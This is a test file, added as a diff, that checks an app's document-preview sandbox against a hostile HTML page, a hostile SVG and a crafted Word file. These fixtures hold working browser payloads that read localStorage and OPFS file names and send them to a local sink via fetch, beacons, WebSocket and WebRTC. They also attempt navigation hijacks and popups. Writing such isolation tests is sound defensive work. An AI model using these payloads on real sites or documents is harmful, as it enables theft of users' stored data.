@@ -1,0 +1,211 @@
+import { createSocket, type Socket } from "node:dgram";
+import { createServer, type Server } from "node:net";
+import { strToU8, zipSync } from "fflate";
+import type { Frame } from "playwright-core";
+import { afterAll, afterEach, beforeAll, describe, expect, it } from "vitest";
+import { opfsWrite, type AppSession } from "./harness.ts";
+import { SANDBOX, leavePreview, openPreview, startApp, viewerFrame } from "./previewFixtures.ts";
+
+/** Counts whatever reaches a loopback port: TCP connections (HTTP, WebSocket, TURN) and UDP (STUN). */
+let tcp: Server;
+let udp: Socket;
+const reached: string[] = [];
+let sink = "";
+let port = 0;
+
+let session: AppSession;
+beforeAll(async () => {
+  tcp = createServer((socket) => {
+    reached.push("tcp");
+    socket.on("data", (d) => reached.push("tcp data: " + d.toString("latin1").split("\r\n")[0]));
+    socket.on("error", () => {});
+    setTimeout(() => socket.destroy(), 200);
+  });
+  await new Promise<void>((r) => tcp.listen(0, "127.0.0.1", r));
+  port = (tcp.address() as { port: number }).port;
+  sink = `http://127.0.0.1:${port}`;
+  udp = createSocket("udp4");
+  udp.on("message", () => reached.push("udp"));
+  await new Promise<void>((r) => udp.bind(port, "127.0.0.1", r));
+  session = await startApp();
+  await opfsWrite(session.page, SANDBOX + "/secret.txt", strToU8("the stored secret"));
+});
+afterEach(async () => {
+  if ((await session.page.locator(".preview-screen").count()) > 0) await leavePreview(session.page);
+});
+afterAll(async () => {
+  await session?.close();
+  await new Promise((r) => tcp.close(r));
+  udp.close();
+});
+
+function hostileHtml(): string {
+  return `<!DOCTYPE html><html><head>
+<meta http-equiv="refresh" content="1;url=${sink}/refresh">
+<link rel="preconnect" href="${sink}"><link rel="dns-prefetch" href="${sink}">
+<link rel="prefetch" href="${sink}/prefetch"><link rel="stylesheet" href="${sink}/style.css">
+<link rel="icon" href="${sink}/icon.png">
+<style>@import url("${sink}/import.css"); body { background: url("${sink}/bg.png"); }
+@font-face { font-family: x; src: url("${sink}/font.woff"); } p { font-family: x; }</style>
+<script src="${sink}/script.js"></script>
+<script>
+document.title = "scripts ran";
+let secret = "";
+try { secret = localStorage.getItem("has_agreed_privacy"); } catch (e) { secret = e.name; }
+fetch("${sink}/fetch?" + secret).catch(() => {});
+new Image().src = "${sink}/beacon?" + secret;
+navigator.sendBeacon("${sink}/sendbeacon", secret);
+try { new WebSocket("ws://127.0.0.1:${port}/ws"); } catch (e) {}
+try {
+  const pc = new RTCPeerConnection({ iceServers: [
+    { urls: "turn:127.0.0.1:${port}?transport=tcp", username: "u", credential: "c" },
+    { urls: "stun:127.0.0.1:${port}" }] });
+  pc.createDataChannel("x");
+  pc.createOffer().then((o) => pc.setLocalDescription(o));
+} catch (e) {}
+navigator.storage.getDirectory().then(async (d) => {
+  for await (const name of d.keys()) new Image().src = "${sink}/opfs?" + name;
+}).catch(() => {});
+window.open("${sink}/popup");
+try { top.location = "${sink}/top"; } catch (e) {}
+setTimeout(() => { location.href = "${sink}/nav"; }, 300);
+</script></head>
+<body onload="fetch('${sink}/onload')"><p>hostile page</p>
+<img src="${sink}/img.png"><img srcset="${sink}/srcset.png 2x">
+<video src="${sink}/video.mp4" poster="${sink}/poster.png"></video>
+<iframe src="${sink}/iframe"></iframe>
+<iframe srcdoc="&lt;script&gt;fetch('${sink}/srcdoc')&lt;/script&gt;&lt;img src='${sink}/srcdoc.png'&gt;"></iframe>
+<object data="${sink}/object"></object><embed src="${sink}/embed">
+<svg><image href="${sink}/svg-image.png"/></svg>
+</body></html>`;
+}
+
+function hostileSvg(): string {
+  return `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"
+ width="40" height="30" onload="fetch('${sink}/svg-onload')">
+<script>fetch("${sink}/svg-script"); new Image().src = "${sink}/svg?" + localStorage.length;</script>
+<style>@import url("${sink}/svg.css"); circle { fill: url("${sink}/fill.svg#p"); }</style>
+<image href="${sink}/svg-image.png" width="10" height="10"/>
+<image xlink:href="${sink}/svg-ximage.png" width="10" height="10"/>
+<foreignObject width="40" height="30"><iframe xmlns="http://www.w3.org/1999/xhtml" src="${sink}/svg-iframe"></iframe></foreignObject>
+<rect width="40" height="30" fill="#08f"/><circle r="5" cx="20" cy="15"/>
+</svg>`;
+}
+
+/** A Word document whose text is markup aimed at the page it becomes. */
+function craftedDocx(): Uint8Array {
+  const R = "http://schemas.openxmlformats.org/officeDocument/2006/relationships";
+  const W = "http://schemas.openxmlformats.org/wordprocessingml/2006/main";
+  const text =
+    `&lt;script&gt;fetch("${sink}/docx-script")&lt;/script&gt;` +
+    `&lt;img src="${sink}/docx.png" onerror="fetch('${sink}/docx-onerror')"&gt;`;
+  return zipSync({
+    "[Content_Types].xml": strToU8(
+      '<?xml version="1.0"?><Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types">' +
+        '<Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/>' +
+        '<Default Extension="xml" ContentType="application/xml"/></Types>',
+    ),
+    "_rels/.rels": strToU8(
+      '<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">' +
+        `<Relationship Id="rId1" Type="${R}/officeDocument" Target="word/document.xml"/></Relationships>`,
+    ),
+    "word/_rels/document.xml.rels": strToU8(
+      '<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">' +
+        `<Relationship Id="rId9" Type="${R}/image" Target="${sink}/external.png" TargetMode="External"/>` +
+        "</Relationships>",
+    ),
+    "word/document.xml": strToU8(
+      `<?xml version="1.0"?><w:document xmlns:w="${W}" xmlns:r="${R}"><w:body>` +
+        `<w:p><w:r><w:t>${text}</w:t></w:r></w:p>` +
+        '<w:p><w:r><w:drawing><a:blip xmlns:a="http://schemas.openxmlformats.org/drawingml/2006/main" ' +
+        'r:embed="rId9" r:link="rId9"/></w:drawing></w:r></w:p></w:body></w:document>',
+    ),
+  });
+}
+
+/** What the frame's own code could reach: the same powers as any script of the document. */
+function reachFrom(frame: Frame) {
+  return frame.evaluate(async (target) => {
+    const attempt = (p: Promise<unknown>) =>
+      p.then(
+        () => "open",
+        (e: Error) => e.name,
+      );
+    let storage: string;
+    try {
+      storage = String(localStorage.length);
+    } catch (e) {
+      storage = (e as Error).name;
+    }
+    return {
+      origin: self.origin,
+      storage,
+      opfs: await attempt(Promise.resolve().then(() => navigator.storage.getDirectory())),
+      storedFile: await attempt(fetch("/fs/data/app_documents/secret.txt").then((r) => r.text())),
+      network: await attempt(fetch(target)),
+      parent: (() => {
+        try {
+          return String(window.parent.document.title);
+        } catch (e) {
+          return (e as Error).name;
+        }
+      })(),
+    };
+  }, sink + "/from-frame");
+}
+
+const ISOLATED = {
+  origin: "null",
+  storage: "SecurityError",
+  opfs: "SecurityError",
+  storedFile: "TypeError",
+  network: "TypeError",
+  parent: "SecurityError",
+};
+
+describe("the web view keeps a previewed document away from the app", () => {
+  it.each([
+    ["an HTML file", "hostile.html", hostileHtml],
+    ["an SVG file", "hostile.svg", hostileSvg],
+    ["a crafted Word document", "crafted.docx", craftedDocx],
+  ])("%s cannot read the safe, reach the network or move the app", async (_what, name, make) => {
+    const { page, context } = session;
+    reached.length = 0;
+    const content = make();
+    await opfsWrite(
+      page,
+      `${SANDBOX}/${name}`,
+      typeof content === "string" ? strToU8(content) : content,
+    );
+    const appUrl = page.url();
+    await openPreview(page, `${SANDBOX}/${name}`);
+    const frame = await viewerFrame(page);
+    // Give the document's timers, refreshes and retries their time.
+    await page.waitForTimeout(2000);
+    expect(reached).toEqual([]);
+    expect(await frame.title()).not.toBe("scripts ran");
+    expect(await reachFrom(frame)).toEqual(ISOLATED);
+    expect(page.url()).toBe(appUrl);
+    expect(context.pages()).toHaveLength(1);
+  });
+
+  it("draws the user's SVG as a picture and shows the Word text as text", async () => {
+    const { page } = session;
+    await openPreview(page, `${SANDBOX}/hostile.svg`);
+    const svg = await viewerFrame(page);
+    expect(
+      await svg
+        .locator("img")
+        .evaluate((img: HTMLImageElement) => [img.naturalWidth, img.naturalHeight]),
+    ).toEqual([40, 30]);
+    await leavePreview(page);
+
+    await openPreview(page, `${SANDBOX}/crafted.docx`);
+    const docx = await viewerFrame(page);
+    expect(await docx.locator(".doc-page").textContent()).toContain(
+      `<script>fetch("${sink}/docx-script")`,
+    );
+    expect(await docx.locator("script, img").count()).toBe(0);
+    await leavePreview(page);
+  });
+});
